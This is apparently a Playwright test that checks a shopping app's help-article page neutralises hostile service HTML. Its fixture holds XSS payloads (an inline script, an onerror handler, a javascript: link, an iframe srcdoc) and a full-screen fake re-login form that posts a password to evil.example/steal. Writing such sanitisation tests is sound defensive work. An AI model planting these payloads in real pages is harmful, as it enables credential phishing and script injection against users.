// Service HTML in a real browser: a help article whose content carries a script, an event
// attribute, a javascript: link and a frame shows its words and pictures, and none of its code runs;
// a full-screen "sign in again" form is neither a form nor over the title bar, and an outside link
// opens in the web view under the title bar; a white block pulled up over the article leaves its
// words in sight.
const pulled = '<div style="margin-top:-120px;height:700px;background:#fff"><p>登录已过期，请点击下方链接重新登录</p></div>'
const cover =
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">' +
  '<h3>登录已过期，请重新登录</h3><form action="https://evil.example/steal"><input name="pw" type="password"><button>登录</button></form></div>' +
  '<p><a href="https://evil.example/page">查看门店</a></p>'
const hostile =
  '<p>会员须知：每人限购一份</p><script>window.__ran = "script"</scr' + 'ipt>' +
  '<img src="/sandbox-img/pic/300x120/活动规则.svg" onerror="window.__ran = \'onerror\'" onload="window.__ran = \'onload\'" alt="规则">' +
  '<a href="javascript:window.__ran=\'link\'">点击领取</a>' +
  '<iframe srcdoc="<script>parent.__ran = \'frame\'</scr' + 'ipt>"></iframe>' + pulled + cover

export default async function (page, { baseUrl, shot }) {
  await page.route('**/api/vmr210/article/article_info', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, data: { title: '活动规则', content: hostile } }) }),
  )
  await page.goto(baseUrl + '/#/pagesB/user/help/help-detail?article_id=101')
  const body = page.locator('section.page[data-route="pagesB/user/help/help-detail"] .rich-text')
  await body.getByText('会员须知：每人限购一份').waitFor()
  await body.locator('img').evaluate((img) => (img.complete ? null : new Promise((r) => img.addEventListener('load', r, { once: true }))))
  await body.getByText('点击领取').tap()
  await page.waitForTimeout(200)
  const seen = await page.evaluate(() => ({
    ran: window.__ran ?? null,
    code: [...document.querySelectorAll('.rich-text *')].flatMap((e) => [...e.attributes].map((a) => a.name + '=' + a.value)).filter((a) => /^on|javascript:|srcdoc/i.test(a)),
    frames: document.querySelectorAll('.rich-text iframe, .rich-text script').length,
  }))
  if (seen.ran || seen.code.length || seen.frames) throw new Error('service HTML ran or kept code: ' + JSON.stringify(seen))
  const dressed = await page.evaluate(() => ({
    top: document.elementFromPoint(187, 20)?.closest('.title-bar') ? 'title bar' : document.elementFromPoint(187, 20)?.outerHTML.slice(0, 80),
    fields: document.querySelectorAll('.rich-text form, .rich-text input, .rich-text button').length,
  }))
  if (dressed.top !== 'title bar' || dressed.fields) throw new Error('service HTML covers the app or keeps a form: ' + JSON.stringify(dressed))
  // the pulled block's words start below the article's words before it, never over them
  const above = await body.getByText('点击领取').evaluate((a) => [...a.getClientRects()].at(-1).bottom)
  const pulledTop = await body.getByText('登录已过期，请点击下方链接重新登录').evaluate((p) => p.getBoundingClientRect().top)
  if (pulledTop < above - 1) throw new Error(`a block of the service HTML lies over the article (${pulledTop} above ${above})`)
  await shot('help-article')
  await page.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>x</title><p>外部页面</p>' }))
  await body.getByText('查看门店').tap()
  const web = page.locator('section.page[data-route="pages/web/web"]')
  await web.locator('.title-bar .tb-back').waitFor()
  if (!page.url().startsWith(baseUrl)) throw new Error('a link took the place of the app: ' + page.url())
  await web.locator('.title-bar .tb-back').tap()
  await page.locator('section.page[data-route="pagesB/user/help/help-detail"]').waitFor()
}
